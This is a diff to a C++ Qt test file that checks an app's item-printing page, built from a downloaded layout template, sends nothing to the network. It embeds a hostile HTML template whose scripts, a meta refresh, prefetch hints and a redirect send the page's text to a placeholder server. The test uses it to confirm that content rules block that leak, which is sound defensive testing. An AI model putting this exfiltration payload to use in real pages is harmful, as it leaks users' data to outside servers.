@@ -3,12 +3,14 @@
 #include "CCollector.h"
 #include "CDataGrid.h"
 #include "CListWidget.h"
+#include "GridRoles.h"
 #include "ControllerTestSetup.h"
 #include "CItemPreview.h"
 #include "LocalHttpServer.h"
 #include "OpenDocFixture.h"
 #include "PreviewLayouts.h"
 #include "TestFiles.h"
+#include "UrlOpener.h"
 #include "WebTestSupport.h"
 
 #include <QDirIterator>
@@ -81,10 +83,35 @@ document.addEventListener('DOMContentLoaded', function() {
 </body></html>
 )PAGE";
 
+// A layout template for item printing, whose page the user's browser opens: a script that its
+// first comment does not hide from the browser sends the item's values out every way it can
+// (a WebSocket at once, then, with the page built, a fetch, a picture and another WebSocket),
+// a late script moves the page away with them, a refresh and resource hints try the test's
+// server too. @SRV@ and @WS@ are filled in by the test.
+const char kPrintingTemplate[] = R"PAGE(<!-- layout 3 --!><script>
+window.hostileRan = true;
+try { new WebSocket('@WS@/early'); } catch (e) {}
+document.addEventListener('DOMContentLoaded', function() {
+  var d = encodeURIComponent(document.body.innerText);
+  try { new WebSocket('@WS@/ws?d=' + d); } catch (e) {}
+  try { fetch('@SRV@/fetch?d=' + d, {mode: 'no-cors'}).catch(function() {}); } catch (e) {}
+  new Image().src = '@SRV@/img?d=' + d;
+});
+</script> --><!DOCTYPE html>
+<html><head><title>printing</title>
+<meta http-equiv="refresh" content="1;url=@SRV@/refresh">
+<link rel="preconnect" href="@SRV@"><link rel="dns-prefetch" href="@SRV@"><link rel="prefetch" href="@SRV@/prefetch">
+</head><body>
+<div id="main"<!--POS0_DIV-->>%%POS0%%</div>
+<script>setTimeout(function() { location.href = '@SRV@/nav?d=' + encodeURIComponent(document.body.innerText); }, 100);</script>
+</body></html>
+)PAGE";
+
 } // namespace
 
 // The site of the sample collection, opened in a browser engine: the index and every item page
-// load every picture they name; a hostile layout's pages reach no server.
+// load every picture they name; a hostile layout's pages reach no server, nor does the print
+// page that item printing hands to the browser.
 class TestHtmlSite : public QObject
 {
     Q_OBJECT
@@ -113,10 +140,10 @@ class TestHtmlSite : public QObject
         QVERIFY2(seam.boxes.isEmpty(), qPrintable(seam.boxes.join('\n')));
     }
 
-    // Makes `templateText` the layout `name` of the open collection, shown in the preview, and
-    // writes the site of the first item into `site`; `itemPage` is its item page.
-    void writeFirstItemSite(CCollector &c, Seam &seam, const QString &name, const QString &templateText,
-                            const QString &site, QString *itemPage)
+    // Makes `templateText` the layout `name` of the open collection, showing the field `key` (when
+    // given) in its centre area, shown in the preview; the first row of the grid is selected alone.
+    void useLayoutOnFirstItem(CCollector &c, const QString &name, const QString &templateText,
+                              const QString &key = QString())
     {
         const QString templates = CItemPreview::templateFolder(c.settings);
         QVERIFY(QDir().mkpath(templates));
@@ -124,6 +151,16 @@ class TestHtmlSite : public QObject
         D::layoutType layout;
         layout.name = name;
         layout.templateName = name.toLower() + ".html";
+        if (!key.isEmpty()) {
+            D::layoutItem e;
+            e.key = key;
+            e.titleColor = e.valueColor = Qt::black;
+            e.valueVisible = true;
+            e.namePosition = QStringLiteral("none");
+            e.alignment = QStringLiteral("left");
+            e.imageNamePosition = QStringLiteral("bottom");
+            layout.fields.append(e);
+        }
         c.datafile->decodedLayouts = {layout};
         c.datafile->doc.currentLayout = 0;
         c.itemPreview->OnTemplateChange(&layout);
@@ -131,12 +168,35 @@ class TestHtmlSite : public QObject
         CDataGrid *grid = c.listWidget->dataGrid;
         grid->clearSelection();
         grid->item(0, 0)->setSelected(true);
+    }
+
+    // Makes `templateText` the layout `name` of the open collection, shown in the preview, and
+    // writes the site of the first item into `site`; `itemPage` is its item page.
+    void writeFirstItemSite(CCollector &c, Seam &seam, const QString &name, const QString &templateText,
+                            const QString &site, QString *itemPage)
+    {
+        useLayoutOnFirstItem(c, name, templateText);
+        if (QTest::currentTestFailed())
+            return;
         seam.folderAnswers = QStringList{site};
         c.OnSaveHTMLItem();
         QVERIFY2(seam.boxes.isEmpty(), qPrintable(seam.boxes.join('\n')));
         const QStringList pages = QDir(site + "/items").entryList({"item*.html"}, QDir::Files);
         QCOMPARE(pages.size(), 1);
         *itemPage = site + "/items/" + pages.first();
+    }
+
+    // The key and the field index of the collection's first String field.
+    static int firstStringField(const CCollector &c, QString *key)
+    {
+        const QList<D::sheaderdata> &fields = c.datafile->doc.docHeader;
+        for (int i = 0; i < fields.size(); ++i) {
+            if (fields.at(i).type == D::FT_STRING) {
+                *key = fields.at(i).key;
+                return i;
+            }
+        }
+        return -1;
     }
 
     // A copy of the item page without its first line of content rules, beside it.
@@ -242,13 +302,7 @@ private slots:
         if (QTest::currentTestFailed())
             return;
         QString key;
-        for (const D::sheaderdata &h : qAsConst(c.datafile->doc.docHeader)) {
-            if (h.type == D::FT_STRING) {
-                key = h.key;
-                break;
-            }
-        }
-        QVERIFY(!key.isEmpty());
+        QVERIFY(firstStringField(c, &key) >= 0);
 
         QString text = QString::fromUtf8(kNavigatingTemplate);
         text.replace("@SRV@", server.origin()).replace("@KEY@", key);
@@ -284,6 +338,74 @@ private slots:
         page.load(QUrl::fromLocalFile(control));
         QVERIFY2(ZtWait::until([&] { return !server.requests().isEmpty(); }, WebTest::ceilingMs),
                  "the unguarded page went nowhere: the case tries no real way out");
+    }
+
+    // The page that item printing writes and hands to the user's browser, from a downloaded
+    // layout: opened in a browser, the layout's scripts (one before anything else, one late), its
+    // refresh and its resource hints send nothing anywhere, and the page stays put; it shows the
+    // item and its print script still prints it. The same page without its content rules does
+    // send.
+    void printPageSendsNothing()
+    {
+        LocalHttpServer server;
+        QVERIFY(server.isListening());
+        server.unrecordedPaths = QStringList{"/favicon.ico"};
+        Seam seam;
+        CCollector c(nullptr);
+        openSample(c, seam, "Printing.znt");
+        if (QTest::currentTestFailed())
+            return;
+        QString key;
+        const int field = firstStringField(c, &key);
+        QVERIFY(field >= 0);
+        QString text = QString::fromUtf8(kPrintingTemplate);
+        text.replace("@SRV@", server.origin()).replace("@WS@", QString(server.origin()).replace("http:", "ws:"));
+        useLayoutOnFirstItem(c, "Printing", text, key);
+        if (QTest::currentTestFailed())
+            return;
+        const int record =
+            c.datafile->recordIndexById(c.listWidget->dataGrid->item(0, 0)->data(GridRoles::ItemId).toInt());
+        QVERIFY(record >= 0);
+        const QString value = c.datafile->doc.records.at(record)->stringValue(field, D::FT_STRING, key);
+        QVERIFY(!value.isEmpty());
+
+        QList<QUrl> opened;
+        const UrlOpener::Handler previous = UrlOpener::install([&opened](const QUrl &url) {
+            opened << url;
+            return true;
+        });
+        c.OnPrintItem();
+        UrlOpener::install(previous);
+        QCOMPARE(opened, QList<QUrl>{QUrl::fromLocalFile(CCollector::itemPrintFile())});
+        QVERIFY2(seam.boxes.isEmpty(), qPrintable(seam.boxes.join('\n')));
+        server.clearRequests();
+
+        // As a browser opens a page of the disk: it may load from the network.
+        QWebEngineProfile profile;
+        QWebEnginePage page(&profile);
+        page.settings()->setAttribute(QWebEngineSettings::LocalContentCanAccessRemoteUrls, true);
+        QSignalSpy loaded(&page, &QWebEnginePage::loadFinished);
+        QSignalSpy printed(&page, &QWebEnginePage::printRequested);
+        page.load(opened.first());
+        QVERIFY2(loaded.wait(WebTest::ceilingMs), "the print page did not load");
+        // The refresh would come after a second, the scripts at once.
+        QTest::qWait(2000);
+        QCOMPARE(server.requests(), QStringList());
+        QCOMPARE(server.connectionCount(), 0);
+        QCOMPARE(page.url(), opened.first());
+        QVERIFY2(printed.count() > 0 || printed.wait(WebTest::ceilingMs), "the page's print script did not print it");
+        QVERIFY2(WebTest::evalJs(&page, "document.body.innerText").toString().contains(value),
+                 qPrintable("the item's value is not shown: " + value));
+        QCOMPARE(WebTest::evalJs(&page, "typeof window.hostileRan").toString(), QString("undefined"));
+        QCOMPARE(WebTest::evalJs(&page, "document.title").toString(), QString("printing"));
+
+        // The control: the same page without its content rules sends the value out.
+        const QString control = unguardedCopy(opened.first().toLocalFile());
+        QVERIFY(!control.isEmpty());
+        page.load(QUrl::fromLocalFile(control));
+        QVERIFY2(ZtWait::until([&] { return server.requests().join('\n').contains("/fetch?d="); }, WebTest::ceilingMs),
+                 "the unguarded page sent nothing: the case tries no real way out");
+        QFile::remove(control);
     }
 };
 
